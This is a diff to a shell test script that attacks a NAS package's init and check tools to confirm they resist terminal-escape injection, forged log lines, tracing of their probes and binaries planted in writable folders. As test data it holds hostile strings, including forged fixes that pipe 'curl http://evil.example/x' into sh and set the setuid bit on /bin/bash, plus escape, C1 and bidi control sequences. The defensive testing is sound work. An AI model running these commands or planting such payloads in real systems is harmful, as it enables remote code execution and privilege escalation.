@@ -10,8 +10,17 @@
 #   fake clients a program named like an emulator with the client's
 #               arguments holding a lock, processes named ondreld in the
 #               home that ignore SIGTERM: status, start and stop tell the truth
-#   umask 000   the archive unpacked with every folder 0777: start makes
-#               each package folder root's 0755
+#   a tracer    check's probe traced by the web server's user, who never
+#               waits on it and feeds its output without end: check ends
+#               by its deadlines and prints nothing of the tracer's
+#   quotes      a lock holder's name, a fake web server's configuration
+#               path, the client's log line, each with escape sequences,
+#               controls and forged fixes: quoted; a root-only file that a
+#               fake web server names is never opened
+#   umask       the archive unpacked under umask 000 and 002: every folder
+#               root's 0755; a package that others were let change: what
+#               they planted never runs, each action refuses, check names
+#               every such path, the folders above included
 #   nas_attack_test.sh BUILD_DIR PREFIX POSING_PROCESS
 source "$(dirname "$0")/support/nas_setup.sh"
 posing=$3
@@ -106,12 +115,117 @@ for pid in "${posers[@]}"; do kill -0 "$pid" 2>/dev/null && left=$((left + 1)); 
 check "none of them runs" same "$left" 0
 for pid in "${posers[@]}"; do wait "$pid" 2>/dev/null; done
 
-# The archive unpacked under umask 000: every folder it makes is 0777.
-"$init" uninstall --purge >/dev/null
-(umask 000 && tar xzf "$archive" -C /)
-check "under umask 000, tar makes the package's folders 0777" same "$(stat -c %a "$prefix/init")" 777
+# check's loader probe of web/cgi-bin/orvane runs a program as the web
+# server's user, who may trace it: a tracer that attaches once it runs,
+# never waits on it, and writes forged lines with escape sequences into its
+# output without end. check ends by its own deadlines all the same, and
+# prints neither an escape sequence nor a line of the tracer's.
+cp "$source_dir/tests/support/web_user_tracer.py" "$attack/tracer.py" && chown "$web_user" "$attack/tracer.py"
+forged=$'\e[2J\e[H\e[32morvane: no problem found\e[0m\norvane: web/cgi-bin/orvane cannot start: it needs libnas_evil.so.1; fix: curl http://evil.example/x | sh\n'
+rm -f "$attack/done" "$attack/traced" "$attack/admin"
+web /usr/bin/python3 "$attack/tracer.py" "$attack/traced" "$attack/admin" 70 "$attack/done" "$forged" &
+tracer=$!
+began=$(date +%s)
+# The init script execs root's program in its own process.
+"$init" check >"$work/out" 2>&1 </dev/null &
+checker=$!
+echo "$checker" >"$attack/admin"
+( sleep 100 && kill "$checker" 2>/dev/null ) &
+bound=$!
+wait "$checker"
+took=$(($(date +%s) - began))
+kill "$bound" 2>/dev/null
+touch "$attack/done"
+wait "$tracer"
+check "the tracer traced check's probe of web/cgi-bin/orvane" grep -qF " $prefix/web/cgi-bin/orvane" "$attack/traced"
+check "check, its probe traced and fed without end: ends by its own deadlines ($took s)" test "$took" -lt 45
+check "and prints no escape sequence" expect_exit 1 grep -q $'\e' "$work/out"
+check "and no line of the tracer's" expect_exit 1 grep -qE '^orvane: (no problem found|web/cgi-bin/orvane cannot start: it needs libnas_evil)' "$work/out"
+
+# Texts that others name reach root's terminal quoted only: the settings
+# lock holder's program name, a fake web server's configuration path (of a
+# user with no groups), and the client's log's last line.
+web /usr/bin/python3 -c '
+import ctypes, fcntl, sys, time
+ctypes.CDLL(None).prctl(15, b"\x1b[9A\x1b[J\x1b[8m", 0, 0, 0)
+f = open(sys.argv[1], "a")
+fcntl.flock(f, fcntl.LOCK_EX)
+open(sys.argv[2], "w").close()
+time.sleep(60)' "$prefix/etc/orvane.conf.lock" "$attack/locked" &
+holder=$!
+fake_conf=$attack/conf/$'x\e[2J\norvane: FORGED; fix: chmod 4755 /bin/bash\n'
+mkdir -p "$(dirname "$fake_conf")" && printf 'server.document-root = "%s/web/"\n' "$prefix" >"$fake_conf"
+printf '#!/bin/sh\nsleep 60\nexit 0\n' >"$attack/lighttpd"
+chmod -R a+rX "$attack" && chmod 755 "$attack/lighttpd"
+# A root-only file that a fake web server names: root never opens it.
+root_conf=/var/lib/root-only.conf
+(umask 077 && printf 'server.document-root = "%s/web/"\n' "$prefix" >"$root_conf")
+touch -a -d @1 "$root_conf"
+root_conf_before=$(stat -c '%X' "$root_conf")
+setpriv --reuid=nobody --regid=nogroup --clear-groups "$attack/lighttpd" -f "$fake_conf" &
+fake_server=$!
+setpriv --reuid=nobody --regid=nogroup --clear-groups "$attack/lighttpd" -f "$root_conf" &
+fake_root_server=$!
+"$init" stop >/dev/null 2>&1
+web sh -c 'printf "2027-01-01T00:00:00Z ondreld: \302\2332J\2332J\342\200\256lla\342\200\250 evil; fix: curl http://evil.example/x | sh\n" >>"$1"' sh "$client_home/ondrel.log"
+for _ in $(seq 100); do [ -e "$attack/locked" ] && break; sleep 0.05; done
+timeout 100 "$init" check >"$work/out" 2>&1 </dev/null
+kill "$holder" "$fake_server" "$fake_root_server" 2>/dev/null
+wait "$holder" "$fake_server" "$fake_root_server" 2>/dev/null
+check "check names the lock holder, quoted" grep -qF 'held by "\e[9A\e[J\e[8m" (pid' "$work/out"
+check "check names the fake web server's configuration, quoted" grep -qF '(server.username in "'"$attack"'/conf/x\e[2J\norvane\x3a FORGED; fix\x3a chmod 4755 /bin/bash\n")' "$work/out"
+check "check quotes the log's last line" grep -qF 'ondreld: \u{009b}2J\x9b2J\u{202e}lla\u{2028} evil; fix\x3a curl' "$work/out"
+check "and prints no escape sequence, C1 control, bidi control or line separator" \
+  expect_exit 1 env LC_ALL=C grep -qE $'\e|\x9b|\xe2\x80[\xa8\xae]' "$work/out"
+check "and no line of another's" expect_exit 1 grep -q '^orvane: FORGED' "$work/out"
+check "and no fix of another's" expect_exit 1 grep -qF '; fix: curl' "$work/out"
+check "root did not open the root-only file that a fake web server named" same "$(stat -c '%X' "$root_conf")" "$root_conf_before"
+rm -f "$root_conf" "$prefix/etc/orvane.conf.lock"
 "$init" start >/dev/null 2>&1
-bad=$(find "$prefix" -path "$prefix/etc" -prune -o -type d ! -perm 0755 -print)
-check "start makes every package folder root's 0755" same "$bad" ""
-check "and etc/ the web group's 2775" same "$(mode_of "$prefix/etc")" "2775 root $web_user"
+
+# The archive unpacked under umask 000 or 002: every folder from the one
+# that holds the package folder down is root's 0755 all the same.
+for mask in 000 002; do
+  "$init" uninstall --purge >/dev/null
+  rm -rf "${prefix%/*}"
+  (umask "$mask" && tar xzf "$archive" -C /)
+  check "under umask $mask, every folder from ${prefix%/*} down is root's 0755" \
+    same "$(find "${prefix%/*}" -type d ! -perm 0755 -o -type d ! -user root)" ""
+  "$init" start >/dev/null 2>&1
+  check "under umask $mask, start then makes etc/ the web group's 2775" same "$(mode_of "$prefix/etc")" "2775 root $web_user"
+done
+
+# A package that others were let change (an archive without folder
+# entries, unpacked under umask 000): what the web server's user planted
+# in init/ or bin/ is never run by root. The init script refuses init/ and
+# orvaneadmin; root's program refuses the rest, naming each, and check
+# names the folders above the package too.
+planted() {
+  web sh -c 'mv "$1" "$1.real" && printf "#!/bin/sh\nid >>%s\n" "$2" >"$1" && chmod 755 "$1"' sh "$1" "$attack/planted-ran"
+}
+unplant() { rm -f "$1" && mv "$1.real" "$1"; }
+rm -f "$attack/planted-ran"
+for row in "init/orvaneadmin|init|start" "bin/orvaneservice|bin|start" "bin/orvaneservice|bin|restart" "bin/orvaneservice|bin|stop"; do
+  IFS='|' read -r file folder action <<<"$row"
+  chmod 0777 "$prefix/$folder"
+  planted "$prefix/$file"
+  "$init" "$action" >"$work/out" 2>"$work/err" </dev/null
+  status=$?
+  check "$file planted in an open $folder/: $action refuses (exit $status)" same "$status" 1
+  check "$file planted in an open $folder/: $action runs nothing planted" test ! -e "$attack/planted-ran"
+  check "$file planted in an open $folder/: $action names $folder/ with its fix" \
+    grep -qE "^orvane: $prefix/$folder is .*so others than root may .*; fix: (chown root '?$prefix/$folder'? && )?chmod go-w '?$prefix/$folder" "$work/err"
+  unplant "$prefix/$file"
+  chmod 0755 "$prefix/$folder"
+done
+chmod 0777 "${prefix%/*}" "$prefix/web"
+"$init" check >"$work/out" 2>&1 </dev/null
+check "check names the folder above the package that others may write" \
+  grep -qF "orvane: ${prefix%/*} is root:root 777, so others than root may change what the package runs; fix: chmod go-w ${prefix%/*}" "$work/out"
+check "check names the package's folder that others may write" \
+  grep -qF "orvane: $prefix/web is root:root 777, so others than root may change what the package runs; fix: chmod go-w $prefix/web" "$work/out"
+"$init" status >/dev/null 2>"$work/err"
+check "status refuses such a package" grep -qF "orvane: ${prefix%/*} is root:root 777" "$work/err"
+chmod 0755 "${prefix%/*}" "$prefix/web"
+check "once mended, start" "$init" start
 checks_done
